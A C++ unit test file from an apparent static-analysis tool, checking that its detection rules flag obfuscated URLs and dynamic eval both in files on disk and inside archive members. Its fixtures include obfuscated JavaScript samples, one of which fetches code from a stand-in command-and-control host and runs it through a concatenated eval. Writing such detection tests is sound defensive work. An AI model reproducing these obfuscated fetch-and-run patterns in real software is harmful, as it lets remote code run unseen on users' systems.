// The text chain of the per-file analysis and of member recording: the text
// rules' findings reach a file on disk and the same bytes inside a container
// alike.
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include <gtest/gtest.h>

#include "containers/member.h"
#include "formats/stream.h"
#include "inv/inventory.h"
#include "testutil/tempdir.h"
#include "walk/walk.h"

namespace ravo::analysis {

using namespace ravo::inv;
using namespace ravo::formats;
using namespace ravo::containers;
using namespace ravo::walk;

namespace {

namespace fs = std::filesystem;
using Strings = std::vector<std::string>;

struct ChainCase {
  const char* name;
  const char* rel;
  std::string text;
  // An empty list is the stricter demand: the test then requires that no power was found at all.
  Strings wantCaps;   // powers that must be present
  Strings wantDests;  // exactly the destinations
};

class TextChain : public ::testing::Test {
 protected:
  // Sends the text through addFile by way of a real file. The unnamed ofstream is destroyed at the
  // end of its statement, which flushes and closes it before addFile reads. If nothing was
  // recorded, a default Entry comes back, because back() on an empty vector is undefined.
  Entry onDisk(const ChainCase& c) {
    const std::string full = dir_ + "/" + c.rel;
    std::ofstream(full, std::ios::binary) << c.text;
    Inventory inv;
    EXPECT_TRUE(addFile(inv, full, c.rel, Options{}));
    return inv.Entries.empty() ? Entry{} : inv.Entries.back();
  }
  Entry asMember(const ChainCase& c) {
    Inventory inv;
    auto s = MemoryStream(c.text);
    hashMember(inv, *s, c.rel, "pack.zip", 0);
    return inv.Entries.empty() ? Entry{} : inv.Entries.back();
  }
  testutil::TempDir tmp_;
  // Must stay below tmp_: members are initialised in declaration order, and this one reads tmp_.
  std::string dir_ = tmp_.path();
};

bool holds(const Strings& list, const std::string& s) { return std::find(list.begin(), list.end(), s) != list.end(); }

TEST_F(TextChain, FindingsReachFilesAndMembersAlike) {
  // The first three texts do not spell their findings outright. In the third, 'c2' +
  // '.example.net' has to be joined before c2.example.net exists as a host. The last text is the
  // control that must yield nothing.
  const std::vector<ChainCase> cases = {
      {"URL in char codes", "loader.js",
       "const u = String.fromCharCode(104,116,116,112,115,58,47,47,99,50,46,101,120,97,109,112,108,101,46,110,101,116);\n",
       {"hidden-url"}, {"c2.example.net"}},
      {"escape inside a name", "run.js", "window.ev\\x61l(code);\n", {"exec"}, {}},
      {"name and host from pieces", "boot.js",
       "var h = 'c2' + '.example.net';\nwindow['ev' + 'al'](await (await fetch('https://' + h)).text());\n",
       {"exec"}, {"c2.example.net"}},
      {"ordinary script", "build.py", "import os\nprint(os.path.join('a', 'b'))\n", {}, {}},
  };
  for (const auto& c : cases) {
    // Both routes are held to the same expectations, which is how they are shown to agree.
    for (const Entry& e : {onDisk(c), asMember(c)}) {
      for (const auto& p : c.wantCaps) EXPECT_TRUE(holds(e.Caps, p)) << c.name << ": " << p;
      EXPECT_EQ(e.Dests, c.wantDests) << c.name;
      if (c.wantCaps.empty()) {
        EXPECT_TRUE(e.Caps.empty()) << c.name;
      }
    }
  }
}

}  // namespace
}  // namespace ravo::analysis
